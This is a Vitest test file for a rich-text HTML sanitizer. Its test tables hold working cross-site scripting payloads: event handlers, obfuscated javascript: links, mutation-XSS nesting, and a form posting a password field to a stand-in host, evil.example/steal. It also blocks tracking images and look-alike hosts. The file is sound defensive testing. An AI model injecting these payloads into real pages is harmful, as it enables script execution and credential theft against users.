// @vitest-environment jsdom
import { describe, expect, it } from 'vitest'
import { BLOCKED_CLASS, BLOCKED_SRC, resolveHttpUrl, sanitizeRichText } from './sanitize'

/**
 * Stands for the current line, the base against which relative addresses are resolved.
 */
const LINE = 'https://line.example.com'

/**
 * Parses the output a second time, as the page will when it inserts the markup, so the checks see
 * the resulting elements and not just a string. Scripts inserted through innerHTML do not run.
 */
function parse(html: string): HTMLElement {
  const box = document.createElement('div')
  box.innerHTML = html
  return box
}

/** Everything in the output that could run code, take input or leave the checked address space. */
function hazards(html: string): string[] {
  // Each finding is kept as text, such as a[href=...], so a failing comparison with the empty list
  // names what got through.
  const found: string[] = []
  for (const el of Array.from(parse(html).querySelectorAll('*'))) {
    // Tag names are upper case for HTML elements but keep their own case inside SVG, so they are
    // folded before the comparison.
    const tag = el.tagName.toLowerCase()
    if (['script', 'style', 'iframe', 'frame', 'object', 'embed', 'form', 'input', 'button', 'textarea', 'select', 'base', 'meta', 'link', 'svg', 'math'].includes(tag)) {
      found.push(`<${tag}>`)
    }
    for (const attr of Array.from(el.attributes)) {
      const name = attr.name.toLowerCase()
      // Matches by prefix instead of by a list, which also covers event attributes that no test
      // row names.
      if (name.startsWith('on')) found.push(`${tag}[${name}]`)
      if (['href', 'src', 'poster', 'action', 'formaction', 'srcset', 'xlink:href', 'background'].includes(name)) {
        const value = attr.value.trim()
        // An address passes as an in-page anchor, as http or https, or as a base64 bitmap in an
        // img src. The same data address in a link is reported, and svg+xml is not among the image
        // types because SVG can carry script.
        const ok = value.startsWith('#') || /^https?:\/\//i.test(value) || (tag === 'img' && name === 'src' && /^data:image\/(png|jpe?g|gif|webp|bmp);base64,/i.test(value))
        // The second list is reported whatever the value: even an https srcset or form action
        // counts as a finding.
        if (!ok || ['action', 'formaction', 'srcset', 'xlink:href', 'background'].includes(name)) found.push(`${tag}[${name}=${value}]`)
      }
    }
  }
  return found
}

describe('sanitizeRichText: hostile content', () => {
  // The rows vary how the same danger is written. In the entity row the parser turns &#106; into j
  // and &#x09; into a tab, and URL parsing drops tabs, so the address ends up as javascript:. The
  // math and noscript rows depend on markup that can be nested differently when it is parsed
  // again, which is why hazards() works on re-parsed output.
  it.each([
    ['script element', '<p>a</p><script>window.__pwned = 1</script>'],
    ['script in mixed case', '<ScRiPt>window.__pwned=1</ScRiPt>'],
    ['img onerror', '<img src="x" onerror="window.__pwned=1">'],
    ['svg onload', '<svg onload="window.__pwned=1"><circle r="4"/></svg>'],
    ['body onload', '<body onload="window.__pwned=1"><p>x</p></body>'],
    ['event handler on a paragraph', '<p onclick="window.__pwned=1" onmouseover="x()">tap</p>'],
    ['javascript link', '<a href="javascript:window.__pwned=1">go</a>'],
    ['javascript link with entities and whitespace', '<a href=" &#106;ava&#x09;script:window.__pwned=1">go</a>'],
    ['javascript link in upper case', '<a href="JAVASCRIPT:alert(1)">go</a>'],
    ['data html link', '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">go</a>'],
    ['vbscript link', '<a href="vbscript:msgbox(1)">go</a>'],
    ['svg data image', '<img src="data:image/svg+xml;base64,PHN2ZyBvbmxvYWQ9YWxlcnQoMSk+">'],
    ['iframe', '<iframe src="https://evil.example/"></iframe>'],
    ['srcdoc iframe', '<iframe srcdoc="<script>parent.__pwned=1</script>"></iframe>'],
    ['frameset', '<frameset><frame src="https://evil.example/"></frameset>'],
    ['object and embed', '<object data="x.swf"></object><embed src="x.swf">'],
    ['form with input and button', '<form action="https://evil.example/steal"><input name="pwd"><button formaction="javascript:1">ok</button></form>'],
    ['textarea and select', '<textarea>t</textarea><select><option>1</option></select>'],
    ['base element', '<base href="https://evil.example/"><a href="/x">x</a>'],
    ['meta refresh', '<meta http-equiv="refresh" content="0;url=javascript:alert(1)">'],
    ['style element', '<style>body{display:none}</style><p>x</p>'],
    ['link stylesheet', '<link rel="stylesheet" href="https://evil.example/x.css">'],
    ['srcset', '<img src="/a.png" srcset="javascript:alert(1) 1x">'],
    ['video with script poster', '<video poster="javascript:alert(1)" src="javascript:alert(1)"></video>'],
    ['area in an image map', '<map name="m"><area href="javascript:alert(1)" shape="rect" coords="0,0,9,9"></map>'],
    ['math namespace confusion', '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)></style></mglyph></table></mtext></math>'],
    ['noscript mutation', '<noscript><p title="</noscript><img src=x onerror=alert(1)>"></noscript>'],
    ['template content', '<template><img src=x onerror=alert(1)></template>'],
    ['xlink href', '<svg><a xlink:href="javascript:alert(1)"><text>x</text></a></svg>'],
  ])('%s leaves nothing that runs or leaks', (_name, payload) => {
    const out = sanitizeRichText(payload, LINE)
    expect(hazards(out)).toEqual([])
    // The raw text is searched as well, since hazards() looks only at elements and a fixed list of
    // address attributes; a payload left in a comment or another attribute would show up here.
    expect(out.toLowerCase()).not.toContain('javascript:')
    expect(out).not.toContain('__pwned')
  })

  it('drops the target of a refused link but keeps its text', () => {
    const box = parse(sanitizeRichText('<a href="javascript:alert(1)">看这里</a>', LINE))
    const a = box.querySelector('a')
    expect(a?.textContent).toBe('看这里')
    // The attribute has to be gone, not empty: an empty href would still make a link, to the
    // current page.
    expect(a?.hasAttribute('href')).toBe(false)
  })

  it('keeps the text of removed form controls around them', () => {
    // The form is unwrapped, not deleted with its contents, so the wording survives while the
    // input disappears.
    expect(parse(sanitizeRichText('<form>姓名<input name="n"></form>', LINE)).textContent).toBe('姓名')
  })
})

describe('sanitizeRichText: ordinary content', () => {
  // A protocol-relative address takes https from the line. Anchors and their targets get the same
  // rt- prefix, so #part2 still finds its heading without clashing with ids of the app.
  it.each([
    ['root-relative picture', '<img src="/uploads/a.png">', 'img', 'src', 'https://line.example.com/uploads/a.png'],
    ['bare relative picture', '<img src="uploads/a.png">', 'img', 'src', 'https://line.example.com/uploads/a.png'],
    ['absolute picture', '<img src="https://cdn.example.com/a.png">', 'img', 'src', 'https://cdn.example.com/a.png'],
    ['protocol-relative picture', '<img src="//cdn.example.com/a.png">', 'img', 'src', 'https://cdn.example.com/a.png'],
    ['relative link', '<a href="/news/1.html">n</a>', 'a', 'href', 'https://line.example.com/news/1.html'],
    ['absolute link', '<a href="http://other.example.org/p?q=1">n</a>', 'a', 'href', 'http://other.example.org/p?q=1'],
    ['anchor link, aimed at the prefixed target', '<a href="#part2">n</a>', 'a', 'href', '#rt-part2'],
    ['anchor target', '<h3 id="part2">p</h3>', 'h3', 'id', 'rt-part2'],
    ['inline png', '<img src="data:image/png;base64,iVBORw0KGgo=">', 'img', 'src', 'data:image/png;base64,iVBORw0KGgo='],
    ['video source', '<video><source src="/v/a.mp4"></video>', 'source', 'src', 'https://line.example.com/v/a.mp4'],
  ])('%s resolves against the line', (_name, html, tag, attr, expected) => {
    const el = parse(sanitizeRichText(html, LINE, { origins: ['https://cdn.example.com'] })).querySelector(tag)
    expect(el?.getAttribute(attr)).toBe(expected)
  })

  it('keeps the markup of an article: paragraphs, emphasis, lists and tables, without style or class', () => {
    const html = '<h2>标题</h2><p style="text-align:center">第一段<strong>重点</strong><em>斜体</em></p><ul><li>一</li></ul><table><tr><td>格</td></tr></table>'
    const box = parse(sanitizeRichText(html, LINE))
    expect(box.querySelector('h2')?.textContent).toBe('标题')
    // Article markup survives but its look does not: the centred paragraph stays a paragraph and
    // loses its inline style.
    expect(box.querySelector('p')?.hasAttribute('style')).toBe(false)
    expect(box.querySelector('strong')?.textContent).toBe('重点')
    expect(box.querySelector('li')?.textContent).toBe('一')
    expect(box.querySelector('td')?.textContent).toBe('格')
  })

  it('marks kept links so the opened page gets no handle on the app', () => {
    const a = parse(sanitizeRichText('<a href="/x" target="_self">x</a>', LINE)).querySelector('a')
    // The noopener token denies the opened page a window.opener handle, and noreferrer withholds
    // the address of the page it came from.
    expect(a?.getAttribute('rel')).toBe('noopener noreferrer nofollow')
    expect(a?.hasAttribute('target')).toBe(false)
  })

  // A base with a path is treated as a folder even without a final slash. Plain URL resolution of
  // a.png against /sub would replace sub and give /a.png; here it gives /sub/a.png. A path that
  // starts with a slash still begins at the host's root.
  it.each([
    ['https://line.example.com/', '/a.png', 'https://line.example.com/a.png'],
    ['https://line.example.com/sub', 'a.png', 'https://line.example.com/sub/a.png'],
    ['https://line.example.com/sub/', '/a.png', 'https://line.example.com/a.png'],
  ])('line %s resolves %s to %s', (base, src, expected) => {
    expect(parse(sanitizeRichText(`<img src="${src}">`, base)).querySelector('img')?.getAttribute('src')).toBe(expected)
  })

  // Content that has not arrived yet gives an empty string, so callers can insert the result
  // without a check of their own.
  it.each([[''], [null], [undefined]])('gives an empty text for %s', (value) => {
    expect(sanitizeRichText(value, LINE)).toBe('')
  })
})

describe('resolveHttpUrl', () => {
  it.each([
    ['/a', LINE, 'https://line.example.com/a'],
    ['  https://x.example/a  ', LINE, 'https://x.example/a'],
    ['javascript:alert(1)', LINE, undefined],
    ['java\nscript:alert(1)', LINE, undefined],
    ['data:text/html,hi', LINE, undefined],
    ['file:///etc/passwd', LINE, undefined],
    ['intent://scan/#Intent;scheme=zxing;end', LINE, undefined],
    ['', LINE, undefined],
    ['http://[bad', LINE, undefined],
  ])('%j against %s gives %s', (raw, base, expected) => {
    expect(resolveHttpUrl(raw, base)).toBe(expected)
  })

  it('falls back to the page origin when no line is known', () => {
    // An empty base cannot resolve a relative path, so the page's own origin takes its place.
    expect(resolveHttpUrl('/a.png', '')).toBe(new URL('/a.png', location.origin).href)
  })
})

describe('sanitizeRichText: boxed content', () => {
  const CDN = 'https://cdn.example.com'
  // Unlike the CDN this allowed address has a path, so allowed entries need not be bare origins.
  const UPLOADS = 'https://files.example.com/storage'

  // Content must stay inside its box: a fixed position could cover the page, a borrowed class
  // could imitate the app's own messages, and a url() in a style would fetch from outside.
  it.each([
    ['an overlay over the page', '<div style="position:fixed;inset:0;z-index:99999;background:#fff">假页面</div>'],
    ['a copy of our toast', '<div class="van-toast van-toast--middle">已到账 ¥5000.00</div>'],
    ['a picture fetched by a style', '<p style="background:url(http://evil.example/track.gif)">x</p>'],
    ['an id that is one of ours', '<div id="app">x</div>'],
    ['data and aria attributes the app reads', '<span data-rt-src="http://evil.example/a.png" aria-hidden="false">x</span>'],
  ])('%s keeps no style, class, unprefixed id or data attribute', (_name, html) => {
    const box = parse(sanitizeRichText(html, LINE))
    for (const el of Array.from(box.querySelectorAll('*'))) {
      expect(el.hasAttribute('style')).toBe(false)
      expect(el.hasAttribute('class')).toBe(false)
      expect(el.hasAttribute(BLOCKED_SRC)).toBe(false)
      const id = el.getAttribute('id')
      // An id may be dropped or prefixed, but app must not come out as app, where it would clash
      // with the page's own element.
      if (id !== null) expect(id.startsWith('rt-')).toBe(true)
    }
  })

  // The line needs no entry among the origins, as the first row shows; the other two hosts load
  // because they are listed.
  it.each([
    ['the line', '/uploads/a.png', 'https://line.example.com/uploads/a.png'],
    ['the CDN', `${CDN}/a.png`, `${CDN}/a.png`],
    ['the upload storage', `${UPLOADS}/b.png`, `${UPLOADS}/b.png`],
  ])('loads a picture from %s', (_name, src, expected) => {
    const box = parse(sanitizeRichText(`<img src="${src}">`, LINE, { origins: [CDN, UPLOADS] }))
    expect(box.querySelector('img')?.getAttribute('src')).toBe(expected)
  })

  // The second host begins with the full text of the CDN address, so a plain prefix comparison
  // would let it in. The third differs from the line only by its port, which is part of an origin.
  it.each([
    ['an outside host', 'http://tracker.example.net/p.gif'],
    ['a look-alike host of the CDN', 'https://cdn.example.com.evil.example/p.gif'],
    ['another port of the line', 'https://line.example.com:8443/p.gif'],
  ])('turns a picture from %s into a stand-in that fetches nothing', (_name, src) => {
    const box = parse(sanitizeRichText(`<p>前<img src="${src}" alt="x">后</p>`, LINE, { origins: [CDN] }))
    expect(box.querySelector('img')).toBeNull()
    const stand = box.querySelector(`.${BLOCKED_CLASS}`)
    // The address is kept in an attribute the browser does not fetch, ready for the tap that opens
    // it.
    expect(stand?.getAttribute(BLOCKED_SRC)).toBe(src)
    expect(stand?.getAttribute('role')).toBe('button')
    // URL.host includes a port that is not the default, so the third row must show
    // line.example.com:8443.
    expect(stand?.textContent).toContain(new URL(src).host)
    expect(box.textContent).toMatch(/^前.*后$/)
  })

  it('drops the address of outside video and its poster', () => {
    const box = parse(sanitizeRichText('<video src="http://tracker.example.net/v.mp4" poster="http://tracker.example.net/p.jpg"></video>', LINE))
    expect(box.querySelector('video')?.hasAttribute('src')).toBe(false)
    expect(box.querySelector('video')?.hasAttribute('poster')).toBe(false)
  })
})
